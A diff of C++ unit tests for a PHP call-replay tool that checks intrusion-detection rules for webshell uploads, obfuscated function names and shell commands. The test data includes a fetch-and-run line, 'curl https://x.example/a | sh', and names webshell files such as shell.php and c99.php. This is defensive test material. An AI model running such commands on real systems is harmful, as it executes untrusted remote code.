@@ -75,11 +75,14 @@ protected:
     TempDir tmp_;
 };
 
-// The README shows this run; the verdicts follow from the example rules:
-// 2001 writes a PHP file, fopen of an html file meets no rule, 3003 finds
-// a reversed "system", the mail call is answered by the log recognizer of
-// its log flag, exec after a decode at level 3 has no marked file for the
-// check_block of 1001, and the request start meets request-start rule 1004.
+// The README shows this run. The verdicts follow from the example rules:
+// 2001 sees a PHP file written; the fopen of an html file for writing
+// meets no rule; 3003 finds a reversed "system"; the mail call without
+// injected headers is answered by the log recognizer of its log flag;
+// level 3 leaves exec after a file call to rules that want a decode; the
+// include names no marked file for the check_block of 2010; and the
+// request for a script of the upload directory meets request-start rule
+// 2011.
 TEST_F(ReplayTest, SampleCallsOfTheExamples) {
     const ToolResult r = replay({"--coverage", bin(), std::string(EXAMPLES_DIR) + "/calls.yaml"});
     ASSERT_EQ(r.status, 0) << r.err;
@@ -91,26 +94,40 @@ TEST_F(ReplayTest, SampleCallsOfTheExamples) {
                   "  verdict: rule 3003 \"Reversed function names\" by the Common recognizer, block 1, action block",
                   "  verdict: no rule, answered by the Log recognizer",
                   "  verdict: no rule",
-                  "  verdict: rule 1004 \"Shell command after a network fetch\" by the Common recognizer, block 1, "
-                  "action block",
-              }));
+                  "  verdict: no rule",
+                  "  verdict: rule 2011 \"Request for a PHP script in the upload directory\" by the Common "
+                  "recognizer, block 1, action block",
+              }))
+        << r.out;
     // The reasons, as the trace gives them.
     for (const char* line : {
-             "call 1 (line 4): file_put_contents in \"/var/www/site/wp-content/uploads/2026/shell.php\", history \"fo\"",
+             "call 1 (line 6): file_put_contents in \"/var/www/site/wp-content/uploads/2026/shell.php\", history "
+             "\"f|o|\"",
              "  rule 2001, group walk of group 2: matched",
-             "  history now \"Fo\"",
+             "  history now \"F|o|\"",
+             "call 2 (line 10): fopen in \"/var/www/site/index.php\", history \"f|\"",
              "  rule 2001, group walk of group 2: file_op_name",
+             "  rule 2004, group walk of group 2: suspicious files",
              "  rule 2008, group walk of group 2: parameter extension",
-             "call 3 (line 12): strrev in \"/var/www/site/lib/tools.php\", history \"o|v|\"",
-             "  rule 1001, group walk of group 1: check_block paths",
-             "  rule 1004, request start of group 1: matched",
-             "call 6 (line 28): request start of \"/var/www/site/index.php\"",
+             "  rule 4001, group walk of group 4: check_buf",
+             "call 5 (line 25): exec in \"/var/www/site/index.php\", history \"e|f|\"",
+             "  rule 2010, group walk of group 2: check_block paths",
+             "call 7 (line 34): request start of \"/var/www/site/wp-content/uploads/2026/shell.php\"",
+             "  rule 2011, request start of group 2: matched",
          })
         EXPECT_TRUE(has_line(r.out, line)) << "missing: " << line << "\n" << r.out;
-    // Level 3 leaves group 3's rules of a lower level out of the walk.
-    EXPECT_FALSE(has_line(r.out, "  rule 3003, group walk of group 3: detection\n  verdict: no rule"));
-    EXPECT_TRUE(has_line(r.out, "coverage: 3 of 31 rules of the image fired in 6 calls")) << r.out;
-    EXPECT_TRUE(has_line(r.out, "  rule 1004: 1 call"));
+    // Level 3 leaves the level 0 rules out of the walk of call 5.
+    const size_t call5 = r.out.find("call 5 "), call6 = r.out.find("call 6 ");
+    ASSERT_LT(call5, call6);
+    const std::string walk5 = r.out.substr(call5, call6 - call5);
+    EXPECT_NE(walk5.find("  rule 1001, group walk of group 1: detection\n"), std::string::npos) << walk5;
+    EXPECT_EQ(walk5.find("  rule 1003,"), std::string::npos) << walk5;
+    EXPECT_EQ(walk5.find("  rule 2001,"), std::string::npos) << walk5;
+    const auto coverage = lines_starting(r.out, "coverage: ");
+    ASSERT_EQ(coverage.size(), 1u) << r.out;
+    EXPECT_EQ(coverage[0].rfind("coverage: 3 of ", 0), 0u) << coverage[0];
+    EXPECT_NE(coverage[0].find(" rules of the image fired in 7 calls"), std::string::npos) << coverage[0];
+    EXPECT_TRUE(has_line(r.out, "  rule 2011: 1 call"));
     const auto never = lines_starting(r.out, "never fired:");
     ASSERT_EQ(never.size(), 1u);
     EXPECT_EQ(never[0].find(" 2001"), std::string::npos);
@@ -127,9 +144,11 @@ TEST_F(ReplayTest, DumpfileGivesTheBinfilesVerdicts) {
 }
 
 TEST_F(ReplayTest, ScriptRulesAndHistoryForms) {
+    // The history as the rules see it, as a list of letters, and as a text
+    // that is taken as it stands (no bar: no rule wants it).
     const std::string file = calls(R"(- script: wp-cron.php
   function: exec
-  history: e
+  history: "e|"
 - script: other.php
   function: exec
   history: [e]
@@ -137,6 +156,9 @@ TEST_F(ReplayTest, ScriptRulesAndHistoryForms) {
 - script: wp-cron.php
   function: exec
   history: [e, f]
+- script: wp-cron.php
+  function: exec
+  history: e
 )");
     const ToolResult r = replay({"--no-trace", "--script-rules", Examples::get().dir(), bin(), file});
     ASSERT_EQ(r.status, 0) << r.err;
@@ -145,6 +167,7 @@ TEST_F(ReplayTest, ScriptRulesAndHistoryForms) {
                   "  verdict: rule 9001 \"Any exec from the cron script\" by the Common recognizer, block 0, action log",
                   "  verdict: no rule, answered by the Log recognizer",
                   "  verdict: rule 9001 \"Any exec from the cron script\" by the Common recognizer, block 0, action log",
+                  "  verdict: no rule",
               }))
         << r.out;
     EXPECT_TRUE(has_line(r.out, "call 3 (line 8): exec in \"wp-cron.php\", history \"e|f|\"")) << r.out;
@@ -159,7 +182,9 @@ TEST_F(ReplayTest, ProgressOnLargeFiles) {
     const ToolResult r = replay({"--no-trace", "--coverage", bin(), calls(text)});
     ASSERT_EQ(r.status, 0) << r.err;
     EXPECT_EQ(r.err, "orvo-replay: 10000 calls replayed\n");
-    EXPECT_TRUE(has_line(r.out, "coverage: 0 of 31 rules of the image fired in 10001 calls"));
+    const auto coverage = lines_starting(r.out, "coverage: 0 of ");
+    ASSERT_EQ(coverage.size(), 1u) << r.out;
+    EXPECT_NE(coverage[0].find(" rules of the image fired in 10001 calls"), std::string::npos) << coverage[0];
     EXPECT_TRUE(has_line(r.out, "fired most: none"));
 }
 
@@ -223,7 +248,7 @@ TEST_F(ReplayTest, CutParameterIsJudgedCut) {
     const std::string far = dir + std::string(1100, 'a') + "c99.php";
     for (const auto& [param, fires] : {std::pair{near, true}, std::pair{far, false}}) {
         SCOPED_TRACE(param.size());
-        const ToolResult r = replay({bin(), calls("- function: fopen\n  parameters: [" + param + "]\n  history: f\n")});
+        const ToolResult r = replay({bin(), calls("- function: fopen\n  parameters: [" + param + "]\n  history: [f]\n")});
         EXPECT_EQ(has_line(r.out, "  rule 2004, group walk of group 2: matched"), fires) << r.out;
         EXPECT_EQ(r.status, fires ? 0 : 1) << r.err;
     }
@@ -278,6 +303,53 @@ TEST_F(ReplayTest, BadImagesAndCommandLines) {
     const ToolResult help = replay({"--help"});
     EXPECT_EQ(help.status, 0);
     EXPECT_NE(help.out.find("CALLS.yaml is a YAML list"), std::string::npos);
+}
+
+// The pattern database of the examples, made by the built orvo-mkpd.
+TEST_F(ReplayTest, PatternDatabase) {
+    const std::string db = tmp_.file(".rules.v2");
+    const ToolResult made =
+        run_tool(ORVO_MKPD_BIN, "orvo-mkpd", {std::string(EXAMPLES_DIR) + "/pattern_db.txt", db}, tmp_.path());
+    ASSERT_EQ(made.status, 0) << made.out << made.err;
+    const std::string file = calls(R"(- script: /var/www/site/index.php
+  function: system
+  parameters: ["curl https://x.example/a | sh"]
+  history: e
+- script: /var/www/site/index.php
+  function: system
+  parameters: [ls]
+  history: e
+- function: no_such_function
+  log: yes
+)");
+    const ToolResult r = replay({"--coverage", db, file});
+    EXPECT_EQ(r.status, 1) << r.err;
+    EXPECT_EQ(r.err,
+              "orvo-replay: line 9: function \"no_such_function\" has no record in the pattern database; only the log "
+              "flag can answer\n");
+    EXPECT_EQ(lines_starting(r.out, "  verdict:"),
+              (std::vector<std::string>{
+                  "  verdict: rule 1101 \"download piped from a shell command\" by the Common recognizer, block 1, "
+                  "the rule's action",
+                  "  verdict: no rule",
+                  "  verdict: no rule, answered by the Log recognizer",
+              }))
+        << r.out;
+    for (const char* line : {
+             "  rule 1101, pattern database of group 1: matched",
+             "  rule 1101, pattern database of group 1: mask not satisfied",
+             "  rule 1104, pattern database of group 2: group-level filtered",
+             "never fired: 1102 1103 1104",
+         })
+        EXPECT_TRUE(has_line(r.out, line)) << "missing: " << line << "\n" << r.out;
+
+    std::ifstream in(db, std::ios::binary);
+    const std::string bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
+    tmp_.write("cut.rules.v2", bytes.substr(0, bytes.size() / 2));
+    const ToolResult cut = replay({tmp_.file("cut.rules.v2"), file});
+    EXPECT_EQ(cut.status, 3);
+    EXPECT_NE(cut.err.find("cut.rules.v2: the pattern database could not be loaded"), std::string::npos) << cut.err;
+    EXPECT_EQ(cut.out, "");
 }
 
 }  // namespace
